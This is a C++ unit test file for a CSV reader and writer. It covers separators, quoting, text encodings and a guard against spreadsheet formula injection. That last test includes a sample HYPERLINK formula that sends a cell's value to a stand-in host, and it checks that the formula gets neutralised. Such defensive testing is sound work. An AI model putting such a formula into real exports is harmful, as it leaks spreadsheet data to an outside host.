// CSV as spreadsheets write it, read and written.

#include <gtest/gtest.h>

#include "Csv.h"
#include "ToolError.h"

using Fields = std::vector<std::string>;

TEST(Csv, ReadsWhatSpreadsheetsWrite)
{
    const struct {
        const char* what;
        std::string bytes;
        char separator;
        std::vector<TCsvRecord> records;
    } cases[] = {
        {"plain, LF", "a,b\n1,2\n", ',', {{1, {"a", "b"}}, {2, {"1", "2"}}}},
        {"semicolons, CRLF, byte order mark", "\xEF\xBB\xBFid;imię\r\n7;Łucja\r\n", ';',
         {{1, {"id", "imię"}}, {2, {"7", "Łucja"}}}},
        {"quotes, doubled quotes, separators and line breaks inside",
         "a;b;c\r\n\"x;y\";\"say \"\"hi\"\"\";\"two\r\nlines\"\r\nlast;;\r\n", ';',
         {{1, {"a", "b", "c"}}, {2, {"x;y", "say \"hi\"", "two\r\nlines"}}, {4, {"last", "", ""}}}},
        {"commas inside quotes do not make the separator", "\"a,b,c\";d\n", ';', {{1, {"a,b,c", "d"}}}},
        {"blank lines left out, no line break at the end", "a\n\n\r\nb", ',', {{1, {"a"}}, {4, {"b"}}}},
        {"empty", "", ',', {}},
    };
    for (const auto& c : cases) {
        // Read reports the separator it worked out through this argument. Starting from 0 shows
        // that it is set even for empty input, where a comma is expected.
        char separator = 0;
        const auto records = TCsv::Read(c.bytes, separator);
        EXPECT_EQ(separator, c.separator) << c.what;
        // Must stop the test on a mismatch, since the loop below indexes both lists by the same i.
        ASSERT_EQ(records.size(), c.records.size()) << c.what;
        for (std::size_t i = 0; i < records.size(); ++i) {
            EXPECT_EQ(records[i].Line, c.records[i].Line) << c.what << " record " << i;
            EXPECT_EQ(records[i].Fields, c.records[i].Fields) << c.what << " record " << i;
        }
    }
}

TEST(Csv, NamesTheLineOfABrokenQuote)
{
    const struct {
        std::string bytes;
        std::string message;
    } cases[] = {
        {"a;b\n1;\"open\nstill open\n", "line 2: a quote is never closed"},
        {"a;b\n\"two\nlines\"x;2\n", "line 3: text after a closing quote"},
    };
    for (const auto& c : cases) {
        char separator = 0;
        try {
            TCsv::Read(c.bytes, separator);
            ADD_FAILURE() << c.message;
        } catch (const TToolError& error) {
            EXPECT_EQ(error.what(), c.message);
        }
    }
}

TEST(Csv, WritesRowsQuotedWhereNeeded)
{
    // Every row ends in CRLF, whatever the separator.
    EXPECT_EQ(TCsv::Row({"0042", "Anna", "26"}, ';'), "0042;Anna;26\r\n");
    EXPECT_EQ(TCsv::Row({"a;b", "a,b", "say \"hi\"", "two\nlines", " pad", ""}, ';'),
              "\"a;b\";a,b;\"say \"\"hi\"\"\";\"two\nlines\";\" pad\";\r\n");
    // Quoting depends on the separator in use: here "a,b" is quoted and "a;b" stays bare, the
    // reverse of the row above.
    EXPECT_EQ(TCsv::Row({"a,b", "a;b"}, ','), "\"a,b\",a;b\r\n");
}

// What spreadsheets save: the text comes out the same whatever the encoding,
// told apart by the byte order mark or by whether it is valid UTF-8.
TEST(Csv, DecodesTheEncodingsSpreadsheetsSave)
{
    const std::string text = "Imię;Łukasz Wróbel\r\n€;👍\r\n";
    // The UTF-16 inputs hold zero bytes, so they are built with an explicit length. In the case
    // that starts like UTF-8, 0xC5 opens a two-byte sequence but 0x7A cannot continue it, so the
    // whole text is read as code page 1250.
    const struct {
        const char* what;
        std::string bytes;
        std::string utf8;
        TCsvEncoding encoding;
    } cases[] = {
        {"UTF-8", text, text, TCsvEncoding::Utf8},
        {"UTF-8 with a byte order mark", "\xEF\xBB\xBF" + text, text, TCsvEncoding::Utf8},
        {"code page 1250", "Imi\xEA;\xA3ukasz Wr\xF3" "bel\r\n\x80\r\n", "Imię;Łukasz Wróbel\r\n€\r\n",
         TCsvEncoding::CodePage1250},
        // One byte of code page 1250 that happens to start a UTF-8 sequence.
        {"code page 1250 that looks like UTF-8 at first", "\xC5\x7A", "Ĺz", TCsvEncoding::CodePage1250},
        {"UTF-16 little endian", std::string("\xFF\xFEI\0m\0i\0\x19\x01\t\0=\xD8\x4D\xDC", 16), "Imię\t👍",
         TCsvEncoding::Utf16},
        {"UTF-16 big endian", std::string("\xFE\xFF\0I\x01\x19", 6), "Ię", TCsvEncoding::Utf16},
        {"overlong UTF-8 is not UTF-8", "\xC0\xAF", "ŔŻ", TCsvEncoding::CodePage1250},
    };
    for (const auto& c : cases) {
        const TCsvText decoded = TCsv::Decode(c.bytes);
        EXPECT_EQ(decoded.Utf8, c.utf8) << c.what;
        EXPECT_EQ(decoded.Encoding, c.encoding) << c.what;
    }

    const struct {
        std::string bytes;
        std::string message;
    } broken[] = {
        {"ab\x98", "the file is neither UTF-8 nor code page 1250: byte 3 is 0x98"},
        {std::string("\xFF\xFEI\0m", 5), "the UTF-16 text ends in half a character"},
        {std::string("\xFF\xFE\x3D\xD8I\0", 6), "the UTF-16 text holds a broken character at byte 2"},
    };
    for (const auto& c : broken) {
        try {
            TCsv::Decode(c.bytes);
            ADD_FAILURE() << c.message;
        } catch (const TToolError& error) {
            EXPECT_EQ(error.what(), c.message);
        }
    }
}

TEST(Csv, ReadsTabsAndLeavesOutRowsOfEmptyFields)
{
    char separator = 0;
    // Of five lines, the third and fifth hold only empty fields, the fifth even with a quoted one,
    // and are dropped; three records remain.
    const auto records = TCsv::Read("a\tb\tc;d\r\n1\t2\r\n\t\r\n;;;;\r\n\"\"\t\r\n", separator);
    EXPECT_EQ(separator, '\t');
    ASSERT_EQ(records.size(), 3u);
    EXPECT_EQ(records[1].Fields, (Fields{"1", "2"}));
    EXPECT_EQ(records[0].Fields, (Fields{"a", "b", "c;d"}));
    // ";;;;" is one field when tabs separate: not empty, so kept.
    EXPECT_EQ(records[2].Line, 4u);

    // The separator still holds the tab from the call above, and Read must replace it: split at
    // tabs, these four lines would all be kept, while split at semicolons the last two are empty.
    const auto excel = TCsv::Read("a;b\r\n1;2\r\n;\r\n;;;;\r\n", separator);
    EXPECT_EQ(excel.size(), 2u);
}

// A header of nothing but separators is refused as it is read, not after a
// field for each separator has been held.
TEST(Csv, RefusesARecordOfTooManyFields)
{
    char separator = 0;
    std::size_t seen = 0;
    try {
        TCsv::Read("a;b\n" + std::string(TCsv::MaxFields, ';') + "\n", separator,
                   [&](TCsvRecord&&) { ++seen; });
        ADD_FAILURE();
    } catch (const TToolError& error) {
        EXPECT_EQ(error.what(), "line 2: more than " + std::to_string(TCsv::MaxFields) + " fields");
    }
    EXPECT_EQ(seen, 1u);
    // One separator fewer gives exactly MaxFields fields, which is allowed. The x keeps the record
    // from being dropped as a row of empty fields.
    EXPECT_EQ(TCsv::Read(std::string(TCsv::MaxFields - 1, ';') + "x\n", separator).front().Fields.size(),
              TCsv::MaxFields);
}

// No cell a spreadsheet would run: the usual advice for exports.
TEST(Csv, GuardsCellsThatASpreadsheetWouldTakeForAFormulaOrANumber)
{
    const struct {
        std::string field;
        std::string cell;      // Cell()
        // TextCell also guards what looks like a number or a date, so that 0042 keeps its zeros as
        // text. Cell leaves those bare, and tells "-3", a number, from "-Nowak", which it guards.
        std::string textCell;  // TextCell()
    } cases[] = {
        {"=HYPERLINK(\"http://example.invalid/?\"&A3,\"klik\")", "'=HYPERLINK(\"http://example.invalid/?\"&A3,\"klik\")",
         "'=HYPERLINK(\"http://example.invalid/?\"&A3,\"klik\")"},
        {"+48 123", "'+48 123", "'+48 123"},
        {"-Nowak", "'-Nowak", "'-Nowak"},
        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx", "'\tx"},
        {"\rx", "'\rx", "'\rx"},
        {"-3", "-3", "'-3"},
        {"0042", "0042", "'0042"},
        {"12.11", "12.11", "'12.11"},
        {"2027-07-05", "2027-07-05", "'2027-07-05"},
        {"A-7", "A-7", "A-7"},
        {"Anna", "Anna", "Anna"},
        {"", "", ""},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(TCsv::Cell(c.field), c.cell) << c.field;
        EXPECT_EQ(TCsv::TextCell(c.field), c.textCell) << c.field;
    }
    // Row guards its fields as Cell does, not as TextCell does: -2 goes out without an apostrophe.
    EXPECT_EQ(TCsv::Row({"=1+1", "-2", "@x"}, ';'), "'=1+1;-2;'@x\r\n");
    // The guard comes before the quoting, so the apostrophe ends up inside the quotes and is part
    // of the cell's text.
    EXPECT_EQ(TCsv::Row({"=a;b"}, ';'), "\"'=a;b\"\r\n");
}
